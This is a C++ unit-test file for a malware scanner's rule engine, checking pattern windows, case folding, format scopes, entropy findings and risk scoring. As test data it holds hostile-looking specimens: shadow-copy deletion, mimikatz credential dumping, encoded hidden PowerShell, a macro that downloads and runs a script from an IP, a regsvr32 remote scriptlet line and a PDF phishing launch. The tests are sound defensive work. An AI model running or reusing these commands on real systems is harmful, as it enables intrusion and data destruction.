/*
 * Checks the evaluation path with the embedded pack and with small packs built in place. It covers
 * which rules match where in the content windows, case folding and bad-byte handling, scopes and
 * marker combinations, the engine's own mismatch and entropy findings, and how weights add up to a
 * score and a verdict. Each case goes through evaluate, which feeds evaluateContent the detected
 * format label and the computed entropy. Results are compared as ordered rule IDs, so both the set
 * of hits and their order are pinned.
 */
#include "scan/analysis.h"

#include <gtest/gtest.h>

#include <random>

#include "scan/scan.h"
#include "scan/test_support.h"

namespace host::scan {
namespace {

using testing_support::embeddedPack;
using testing_support::kEicar;

// Keeps the hits' order, so a comparison also checks the order: mismatch first, then pack rules,
// then engine findings.
std::vector<std::string> ruleIds(const Evaluation& ev) {
  std::vector<std::string> ids;
  for (const auto& h : ev.hits) ids.push_back(h.RuleID);
  return ids;
}

// Goes through evaluateContent, so a fresh matcher is built for every case.
Evaluation evaluate(const core::RulePack& pack, std::string_view name, std::string_view data) {
  return evaluateContent(pack, name, data, detectFormat(name, data), computeEntropy(data));
}

// Pins the pack's shape. The rule count in the header agrees with the list, and severities split
// 7, 15 and 2. Rule 1 works only by filename suffixes, with its pattern list absent. Rules 2 and
// 23 carry a present but empty pattern list and no suffixes.
TEST(EmbeddedPack, HeaderAndShape) {
  const core::RulePack pack = embeddedPack();
  EXPECT_EQ(pack.Version, "2026.12.15.1");
  EXPECT_EQ(pack.PublishedAt, "2026-12-15T12:00:00Z");
  EXPECT_EQ(pack.SignatureAlg, "Ed25519-Corvane-RulePack");
  EXPECT_EQ(pack.RuleCount, 24);
  ASSERT_EQ(pack.Rules.size(), 24u);
  // Each comparison adds 1 or 0 as a bool converted to int.
  int critical = 0, high = 0, medium = 0;
  for (std::size_t i = 0; i < pack.Rules.size(); ++i) {
    const auto& r = pack.Rules[i];
    SCOPED_TRACE(r.ID);
    critical += r.Severity == "CRITICAL";
    high += r.Severity == "HIGH";
    medium += r.Severity == "MEDIUM";
    if (i == 1) {
      EXPECT_FALSE(r.Patterns.has_value());
      EXPECT_EQ(r.FilenameSuffixes.size(), 10u);
    } else if (i == 2 || i == 23) {
      ASSERT_TRUE(r.Patterns.has_value());
      EXPECT_TRUE(r.Patterns->empty());
      EXPECT_TRUE(r.FilenameSuffixes.empty());
    } else {
      ASSERT_TRUE(r.Patterns.has_value());
      EXPECT_FALSE(r.Patterns->empty());
      EXPECT_TRUE(r.FilenameSuffixes.empty());
    }
  }
  EXPECT_EQ(critical, 7);
  EXPECT_EQ(high, 15);
  EXPECT_EQ(medium, 2);
}

TEST(PackRules, MatchTable) {
  const core::RulePack pack = embeddedPack();
  // One window of 'x', so cases can place a phrase at the window edges. Window minus 23 bytes plus
  // the 23-character phrase ends exactly on byte 131,072. filler + phrase + filler is 262,167
  // bytes, and its tail starts at 196,631, past the phrase, which sits in neither window. The gap
  // case is 327,680 bytes with the tail starting at 262,144, exactly where " delete shadows"
  // begins, so each half sits at the edge of its own window and must not be joined.
  const std::string filler(kContentWindowBytes, 'x');
  // The suffix cases show that the double-extension rule keys on the name alone: the data may be
  // empty, an upper-case ending matches, and a name equal to the suffix still counts, while a
  // single extension gives nothing.
  const struct {
    const char* what;
    std::string name;
    std::string data;
    std::vector<std::string> want;
  } kCases[] = {
      {"eicar", "eicar.com", kEicar, {"CV_YARA_EICAR_TEST_SIGNATURE"}},
      {"several patterns of one rule give one hit",
       "macro.txt",
       "Sub AutoOpen()\nDocument_Open\nAutoClose",
       {"CV_YARA_OFFICE_AUTOOPEN_MACRO"}},
      {"word ending on the window's last byte",
       "a.txt",
       filler.substr(0, kContentWindowBytes - 23) + "vssadmin delete shadows",
       {"CV_YARA_RANSOMWARE_SHADOWCOPY_WIPE"}},
      {"word between the leading and the trailing window", "a.txt", filler + "vssadmin delete shadows" + filler, {}},
      {"word in the last 64 KiB",
       "a.txt",
       filler + filler + "vssadmin delete shadows",
       {"CV_YARA_RANSOMWARE_SHADOWCOPY_WIPE"}},
      {"word across the gap between the two windows is not made up",
       "a.txt",
       filler.substr(0, kContentWindowBytes - 8) + "vssadmin" + filler + " delete shadows" +
           std::string(kTailWindowBytes - 15, 'x'),
       {}},
      {"plain text mentioning a .one file", "notes.txt", "see notes.one", {}},
      {"dotted capital I folds to i", "a.txt", "run M\xC4\xB0MIKATZ sekurlsa::", {"CV_YARA_LSASS_CREDENTIAL_DUMP"}},
      {"pattern with a backslash",
       "s.ps1",
       "C:\\Users\\x\\AppData\\Roaming\\Telegram Desktop\\tdata and os_crypt",
       {"CV_YARA_BROWSER_TOKEN_STEALER"}},
      {"pattern with quotes",
       "doc.xml",
       "relationships/attachedTemplate TargetMode=\"External\"",
       {"CV_YARA_OFFICE_EXTERNAL_TEMPLATE_INJECTION"}},
      {"invalid bytes do not stop the search",
       "a.bin",
       "\xFF\xFE\xC0 vssadmin delete shadows /all",
       {"CV_YARA_RANSOMWARE_SHADOWCOPY_WIPE"}},
      {"double extension, any case", "invoice.PDF.exe", "hello", {"CV_YARA_DOUBLE_EXT_OR_RTLO_TRAP"}},
      {"suffix as long as the name", ".pdf.exe", "", {"CV_YARA_DOUBLE_EXT_OR_RTLO_TRAP"}},
      {"right-to-left override, any ending", "photo\xE2\x80\xAEgpj.txt", "", {"CV_YARA_DOUBLE_EXT_OR_RTLO_TRAP"}},
      {"single extension", "invoice.exe", "", {}},
      {"several rules in pack order",
       "x.txt",
       "mimikatz sekurlsa:: then powershell -enc then eval(base64_decode",
       {"CV_YARA_LSASS_CREDENTIAL_DUMP", "CV_YARA_LOTL_POWERSHELL_STAGE", "CV_YARA_WEBSHELL_EXEC_PRIMITIVE"}},
      {"clean text", "readme.txt", "Nothing to see here.", {}},
  };
  for (const auto& c : kCases) {
    SCOPED_TRACE(c.what);
    EXPECT_EQ(ruleIds(evaluate(pack, c.name, c.data)), c.want);
  }
}

// The built-in specimens of the interface, scanned by the host with the embedded pack.
TEST(EmbeddedPack, BuiltInSpecimensKeepTheirResults) {
  // A sum above 100 is cut to 100; the spoofed PDF scores the mismatch's 85 alone; the plain PDF
  // scores 0. The first name ends in .exe, so it claims no document and gets the double-extension
  // rule instead of a mismatch.
  const std::string eicar = kEicar;
  const struct {
    std::string name, payload;
    std::vector<std::string> want;
    std::int64_t score;
  } kCases[] = {
      {"Q4_Bonus_Schedule_2026.pdf.exe",
       std::string("MZ\0\0\0\0", 6) +
           " kernel32.dll!VirtualAllocEx kernel32.dll!WriteProcessMemory kernel32.dll!CreateRemoteThread cmd /c "
           "powershell -w hidden -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoA",
       {"CV_YARA_DOUBLE_EXT_OR_RTLO_TRAP", "CV_YARA_PROCESS_INJECTION_IMPORTS", "CV_YARA_LOTL_POWERSHELL_STAGE"},
       100},
      {"Vendor_Invoice_Remittance.docm",
       "PK word/vbaProject.bin\nSub AutoOpen()\n  Document_Open\nEnd Sub\nSub Document_Open()\n"
       "  Set sh = CreateObject(\"WScript.Shell\")\n"
       "  sh.Run \"powershell downloadstring('http://203.0.113.7/a.ps1')\"\nEnd Sub\n",
       {"CV_YARA_OFFICE_AUTOOPEN_MACRO", "CV_YARA_OFFICE_WSCRIPT_SHELL", "CV_YARA_LOTL_POWERSHELL_STAGE"},
       100},
      {"Disguised_Contract_HeaderSpoof.pdf",
       std::string("MZ\0\0\0\0", 6) + "This program cannot be run in DOS mode.\r\n$",
       {"CV_YARA_MAGIC_EXT_MISMATCH_PE"},
       85},
      {"Board_Resolution_Wire_Transfer.pdf",
       "%PDF-1.7\n1 0 obj\n<< /Type /Catalog /OpenAction << /S /JavaScript "
       "/JS (app.launchURL('http://xn--bnkofcorvane-9kb.top/login-verify', true);) >> >>\nendobj\n",
       {"CV_YARA_PDF_ACTIVE_SCRIPT", "CV_YARA_PUNYCODE_PHISHING_LURE"},
       100},
      {"eicar_com_verify.com", eicar, {"CV_YARA_EICAR_TEST_SIGNATURE"}, 100},
      {"Annual_Compliance_Policy_2026.pdf",
       "%PDF-1.7\n1 0 obj\n<< /Type /Catalog /Pages 2 0 R >>\nendobj\n"
       "% Annual corporate compliance policy manual for staff review. Plain static text only.\n",
       {},
       0},
  };
  const core::RulePack pack = embeddedPack();
  for (const auto& c : kCases) {
    SCOPED_TRACE(c.name);
    const Evaluation ev = evaluate(pack, c.name, c.payload);
    EXPECT_EQ(ruleIds(ev), c.want);
    EXPECT_EQ(ev.riskScore, c.score);
  }
}

// Scopes of the embedded pack: which format a rule reads, and which markers must come together.
TEST(EmbeddedPack, ScopesAndMarkerCombinations) {
  // Prefixes that let the same words meet rules scoped to other formats.
  const std::string pdfHead = "%PDF-1.5\n";
  const std::string mz = std::string("MZ\0\0", 4);
  // The pairs show that rules gate on format and on marker combinations. PDF words outside a PDF,
  // a script that merely mentions a OneNote marker, a single macro or data-protection call, and an
  // external relationship without the template type all stay silent; the second marker or the
  // right format brings the hit. In the LaTeX case, the script object is not reached from the open
  // action.
  const struct {
    const char* what;
    std::string name, data;
    std::vector<std::string> want;
  } kCases[] = {
      {"PDF markers in HTML", "api.html", "<a href='/javascript'>/OpenAction /Launch</a>", {}},
      {"LaTeX PDF whose open action sets the view",
       "paper.pdf",
       pdfHead + "1 0 obj << /Type /Catalog /OpenAction [3 0 R /Fit] /PageMode /UseOutlines >> endobj\n"
                 "9 0 obj << /S /JavaScript /JS (app.alert(1)) >> endobj\n",
       {}},
      {"PDF open action that runs a launch",
       "a.pdf",
       pdfHead + "1 0 obj << /OpenAction 4 0 R >> endobj\n4 0 obj << /S /Launch /F (cmd.exe) >> endobj\n",
       {"CV_YARA_PDF_LAUNCH_EMBEDDED_ACTION"}},
      {"OneNote marker in a script", "x.js", "xhr.onerror = self.onecmd; S.One", {}},
      {"OneNote marker in a OneNote section",
       "n.one",
       std::string("\xE4\x52\x5C\x7B\x8C\xD8\xA7\x4D\xAE\xB1\x53\x78\xD0\x29\x96\xD3", 16) + " open.one wscript.exe",
       {"CV_YARA_ONE_NOTE_EMBEDDED_SCRIPT"}},
      {"one auto-run word in a script", "menu.js", "dropdown({autoClose: true})", {}},
      {"two macro markers in a text", "m.bas", "Sub AutoOpen()\nSub AutoClose()", {"CV_YARA_OFFICE_AUTOOPEN_MACRO"}},
      {"one macro marker in an executable", "x.exe", mz + "document_open vbaproject.bin", {}},
      {"one data-protection call", "crypt.py", "CryptUnprotectData(blob)", {}},
      {"data-protection call and browser key",
       "steal.py",
       "CryptUnprotectData(os_crypt.encrypted_key)",
       {"CV_YARA_BROWSER_TOKEN_STEALER"}},
      {"a memory dump call alone", "dbghelp.txt", "MiniDumpWriteDump", {}},
      {"two injection names without a PE header", "x.exe", mz + "VirtualAllocEx WriteProcessMemory", {}},
      {"injection names in a script", "i.ps1", "VirtualAllocEx WriteProcessMemory CreateRemoteThread", {}},
      {"external relationship alone", "document.xml.rels", "TargetMode=\"External\"", {}},
      {"external template relationship",
       "settings.xml.rels",
       "Type=\"http://x/relationships/attachedTemplate\" TargetMode=\"External\"",
       {"CV_YARA_OFFICE_EXTERNAL_TEMPLATE_INJECTION"}},
      {"squiblydoo in a script",
       "a.bat",
       "regsvr32 /s /n /u /i:http://x/a.sct scrobj.dll",
       {"CV_YARA_LOTL_REGSVR32_RUNDLL32"}},
      {"a DLL naming itself", "scrobj.dll", mz + "scrobj.dll", {}},
  };
  const core::RulePack pack = embeddedPack();
  for (const auto& c : kCases) {
    SCOPED_TRACE(c.what);
    EXPECT_EQ(ruleIds(evaluate(pack, c.name, c.data)), c.want);
  }
}

TEST(PackRules, NonAsciiLettersFoldToo) {
  const core::RulePack pack = embeddedPack();
  // "MIMI" + KELVIN SIGN + "ATZ" folds to "mimikatz"; the same with a Cyrillic "К" does not.
  EXPECT_EQ(ruleIds(evaluate(pack, "a.txt",
                             "MIMI\xE2\x84\xAA"
                             "ATZ lsass.exe")),
            std::vector<std::string>{"CV_YARA_LSASS_CREDENTIAL_DUMP"});
  EXPECT_TRUE(ruleIds(evaluate(pack, "a.txt",
                               "MIMI\xD0\x9A"
                               "ATZ lsass.exe"))
                  .empty());
  // A pack pattern in another script matches its upper-case spelling in the content.
  core::RulePack greek;
  // Fields in the order the rule helper below fills them: ID, severity, category, score,
  // description, patterns, suffixes, and a last list left empty.
  greek.Rules.push_back({"GREEK", "HIGH", "c", 40, "d", std::vector<std::string>{"\xCE\xA3\xCE\xA9\xCE\xA3"}, {}, {}});
  EXPECT_EQ(ruleIds(evaluate(greek, "a.txt", "xx\xCF\x83\xCF\x89\xCF\x83yy")), std::vector<std::string>{"GREEK"});
}

// Builds a HIGH rule in a fixed category whose description, "desc <score>", tells rules apart by
// score.
core::RuleDefinition rule(std::string id, std::int64_t score, std::optional<std::vector<std::string>> patterns,
                          std::vector<std::string> suffixes = {}) {
  return core::RuleDefinition{
      std::move(id),       "HIGH", "Test Category", score, "desc " + std::to_string(score), std::move(patterns),
      std::move(suffixes), {}};
}

// Content bytes that are not UTF-8 are searched as replacement characters, one per bad byte or per
// sequence cut short. So a pattern holding two of them matches two bad bytes, one cut sequence, or
// real ones, but not a single bad byte. In the last case, a bad byte between the letters and "?"
// breaks the match like any other character.
TEST(PackRules, BadBytesSearchAsReplacementCharacters) {
  core::RulePack pack;
  pack.Rules = {rule("FFFD_PAIR", 30, std::vector<std::string>{"x\xEF\xBF\xBD\xEF\xBF\xBDy"}),
                rule("INVERTED_Q", 30, std::vector<std::string>{"\xC2\xBFqu\xC3\xA9?"})};
  const struct {
    std::string data;
    std::vector<std::string> want;
  } kCases[] = {
      {"X\x80\xFFY", {"FFFD_PAIR"}},                  // two bad bytes
      {"X\xE2\x80Y", {"FFFD_PAIR"}},                  // a sequence cut short: two replacements
      {"x\xEF\xBF\xBD\xEF\xBF\xBDy", {"FFFD_PAIR"}},  // real U+FFFD characters
      {"X\x80Y", {}},
      {"\xC2\xBFQU\xC3\x89?", {"INVERTED_Q"}},
      {"\xC2\xBFQU\xC3\x89\xFF?", {}},
  };
  for (const auto& c : kCases) {
    SCOPED_TRACE(::testing::PrintToString(c.data));
    EXPECT_EQ(ruleIds(evaluate(pack, "a.bin", c.data)), c.want);
  }
}

// Pack rules that reuse an ID the engine raises itself are ignored even when their pattern or
// suffix matches. So are rules whose only pattern is empty and rules with no lists. An empty
// pattern beside a real one does not stop the real one, which matches in any case. The single 30
// lands in the suspicious band.
TEST(PackRules, EngineIdsAndEmptyPatternsNeverMatchThroughThePack) {
  core::RulePack pack;
  pack.Version = "t";
  pack.Rules = {rule("CV_YARA_MAGIC_EXT_MISMATCH_PE", 85, std::vector<std::string>{"hello"}),
                rule("CV_YARA_HIGH_ENTROPY_PACKED_EXECUTABLE", 35, std::vector<std::string>{"hello"}, {".txt"}),
                rule("EMPTY_ONLY", 50, std::vector<std::string>{""}), rule("NO_LISTS", 50, std::nullopt),
                rule("UPPER_PATTERN", 30, std::vector<std::string>{"", "HeLLo"})};
  const Evaluation ev = evaluate(pack, "a.txt", "Hello world");
  EXPECT_EQ(ruleIds(ev), std::vector<std::string>{"UPPER_PATTERN"});
  EXPECT_EQ(ev.riskScore, 30);
  EXPECT_EQ(ev.verdict, "SUSPICIOUS");
}

// The hit copies the rule's severity, category and description with offset 0. The indicator takes
// the category as its type, the ID as its label and the score as its weight, and its detail equals
// the hit's description.
TEST(PackRules, HitAndIndicatorCarryTheRuleTexts) {
  const core::RulePack pack = embeddedPack();
  const Evaluation ev = evaluate(pack, "eicar.com", kEicar);
  ASSERT_EQ(ev.hits.size(), 1u);
  ASSERT_EQ(ev.indicators.size(), 1u);
  EXPECT_EQ(ev.hits[0].Severity, "CRITICAL");
  EXPECT_EQ(ev.hits[0].Category, "AV Verification");
  EXPECT_EQ(ev.hits[0].Description, "Matched standard EICAR antivirus verification test signature.");
  EXPECT_EQ(ev.hits[0].MatchedOffset, 0);
  EXPECT_EQ(ev.indicators[0].IndicatorType, "AV Verification");
  EXPECT_EQ(ev.indicators[0].Label, "CV_YARA_EICAR_TEST_SIGNATURE");
  EXPECT_EQ(ev.indicators[0].Detail, ev.hits[0].Description);
  EXPECT_EQ(ev.indicators[0].RiskWeight, 100);
  EXPECT_EQ(ev.riskScore, 100);
  EXPECT_EQ(ev.verdict, "MALICIOUS");
}

TEST(EngineTests, ExtensionMismatchComesFirstWithItsDetail) {
  const core::RulePack pack = embeddedPack();
  // An MZ header plus a credential-dump phrase under a document name: the mismatch comes first,
  // then the pack rule.
  const std::string exe = std::string("MZ\x90\x00", 4) + "This program cannot be run in DOS mode. mimikatz lsass.exe";
  const Evaluation ev = evaluate(pack, "invoice.pdf", exe);
  ASSERT_EQ(ruleIds(ev), (std::vector<std::string>{"CV_YARA_MAGIC_EXT_MISMATCH_PE", "CV_YARA_LSASS_CREDENTIAL_DUMP"}));
  EXPECT_EQ(ev.hits[0].Description,
            "File extension claims to be a document/image, but magic bytes are a native executable (MZ/PE).");
  EXPECT_EQ(ev.hits[0].Category, "Header Spoofing");
  EXPECT_EQ(ev.indicators[0].IndicatorType, "MAGIC_EXT_MISMATCH");
  EXPECT_EQ(ev.indicators[0].Label, "Magic Bytes Disagree with File Extension");
  EXPECT_EQ(ev.indicators[0].Detail, "File 'invoice.pdf' has header 'Windows PE Executable (MZ/PE32+)'.");
  EXPECT_EQ(ev.indicators[0].RiskWeight, 85);
  EXPECT_EQ(ev.riskScore, 100);  // 85 + 90, capped

  // The name ends in .exe and claims no document, so only the double-extension rule (75) fires,
  // even though the content starts with MZ.
  const Evaluation renamed = evaluate(pack, "invoice.pdf.exe", "MZ");
  EXPECT_EQ(ruleIds(renamed), std::vector<std::string>{"CV_YARA_DOUBLE_EXT_OR_RTLO_TRAP"});
  EXPECT_EQ(renamed.riskScore, 75);

  // With an empty pack only the engine can raise a hit. Endings are compared after lower-casing
  // and need their dot, so "a.pdfx" and "pdf" fail, while .txt and .csv count as documents.
  const struct {
    std::string name;
    bool want;
  } kNames[] = {{"a.PDF", true}, {"a.docx", true}, {"a.JPEG", true},  {"a.csv", true},
                {"a.txt", true}, {"a.exe", false}, {"a.pdfx", false}, {"pdf", false}};
  for (const auto& c : kNames) {
    SCOPED_TRACE(c.name);
    const Evaluation e = evaluate(core::RulePack{}, c.name, "MZ");
    EXPECT_EQ(!e.hits.empty() && e.hits[0].RuleID == "CV_YARA_MAGIC_EXT_MISMATCH_PE", c.want);
  }
  // Raised by the engine even when the pack holds no such rule, and only for an MZ header.
  EXPECT_TRUE(evaluate(core::RulePack{}, "a.pdf", "%PDF-1.4").hits.empty());
}

// The label and the entropy are passed in directly, so the zero bytes only set the size. The
// boundaries are more than 2,048 bytes, at least 7.40, and an executable-style label; the generic
// and zip labels never qualify, however high the value.
TEST(EngineTests, HighEntropyNeedsSizeValueAndBinaryLabel) {
  const core::RulePack empty;
  const struct {
    std::size_t size;
    double entropy;
    std::string_view label;
    bool want;
  } kCases[] = {
      {2049, 7.40, kFormatPe, true},     {2048, 7.40, kFormatPe, false},   {2049, 7.39, kFormatPe, false},
      {2049, 8.00, kFormatElf, true},    {2049, 7.40, kFormatMachO, true}, {100000, 7.99, kFormatGeneric, false},
      {100000, 7.99, kFormatZip, false},
  };
  for (const auto& c : kCases) {
    SCOPED_TRACE(std::to_string(c.size) + " " + std::to_string(c.entropy) + " " + std::string(c.label));
    const std::string data(c.size, '\0');
    const Evaluation ev = evaluateContent(empty, "packed.bin", data, c.label, c.entropy);
    ASSERT_EQ(ev.hits.size(), c.want ? 1u : 0u);
    if (!c.want) continue;
    EXPECT_EQ(ev.hits[0].RuleID, "CV_YARA_HIGH_ENTROPY_PACKED_EXECUTABLE");
    EXPECT_EQ(ev.hits[0].Severity, "MEDIUM");
    EXPECT_EQ(ev.indicators[0].IndicatorType, "HIGH_ENTROPY");
    EXPECT_EQ(ev.indicators[0].Label, "Packed or Encrypted Binary Stream");
    EXPECT_EQ(ev.indicators[0].RiskWeight, 35);
    EXPECT_EQ(ev.riskScore, 35);
    EXPECT_EQ(ev.verdict, "SUSPICIOUS");
  }
  // Both texts print the value with two decimals.
  const Evaluation ev = evaluateContent(empty, "p.bin", std::string(4096, 'a'), kFormatPe, 7.4);
  ASSERT_EQ(ev.hits.size(), 1u);
  EXPECT_EQ(ev.hits[0].Description, "Executable binary exhibits high Shannon entropy (7.40 bits/byte >= 7.40).");
  EXPECT_EQ(ev.indicators[0].Detail, "Shannon entropy 7.40 / 8.00 bits/byte.");
}

TEST(EngineTests, RandomExecutableRaisesAllThreeKindsInOrder) {
  // The fixed seed keeps the bytes the same on every run.
  std::mt19937 rng(7);
  std::string data(64 * 1024, '\0');
  for (auto& ch : data) ch = static_cast<char>(rng());
  data[0] = 'M';
  data[1] = 'Z';
  data.replace(100, 23, "vssadmin delete shadows");
  // MZ under a .docx name gives the mismatch, and the phrase at offset 100 lies in the head
  // window. The random rest is expected to exceed the entropy threshold, and the hits come out in
  // the engine's order.
  const Evaluation ev = evaluate(embeddedPack(), "report.docx", data);
  EXPECT_EQ(ruleIds(ev),
            (std::vector<std::string>{"CV_YARA_MAGIC_EXT_MISMATCH_PE", "CV_YARA_RANSOMWARE_SHADOWCOPY_WIPE",
                                      "CV_YARA_HIGH_ENTROPY_PACKED_EXECUTABLE"}));
  EXPECT_EQ(ev.riskScore, 100);
}

// One rule per score, all on the same pattern, so every rule hits and the score is the plain sum.
// The cases pin the band edges (24 CLEAN, 25 and 59 SUSPICIOUS, 60 MALICIOUS), the cap (155
// becomes 100), the absence of a floor (20 and -30 give -10, still CLEAN), and an empty pack
// scoring 0.
TEST(Scoring, CapNoFloorAndBands) {
  const struct {
    std::vector<std::int64_t> scores;
    std::int64_t want;
    std::string_view verdict;
  } kCases[] = {
      {{24}, 24, "CLEAN"},           {{25}, 25, "SUSPICIOUS"},  {{59}, 59, "SUSPICIOUS"}, {{60}, 60, "MALICIOUS"},
      {{100, 55}, 100, "MALICIOUS"}, {{20, -30}, -10, "CLEAN"}, {{}, 0, "CLEAN"},
  };
  for (const auto& c : kCases) {
    SCOPED_TRACE(c.want);
    core::RulePack pack;
    for (std::size_t i = 0; i < c.scores.size(); ++i) {
      pack.Rules.push_back(rule("R" + std::to_string(i), c.scores[i], std::vector<std::string>{"needle"}));
    }
    const Evaluation ev = evaluate(pack, "a.txt", "a needle");
    EXPECT_EQ(ev.hits.size(), c.scores.size());
    EXPECT_EQ(ev.riskScore, c.want);
    EXPECT_EQ(ev.verdict, c.verdict);
  }
}

}  // namespace
}  // namespace host::scan
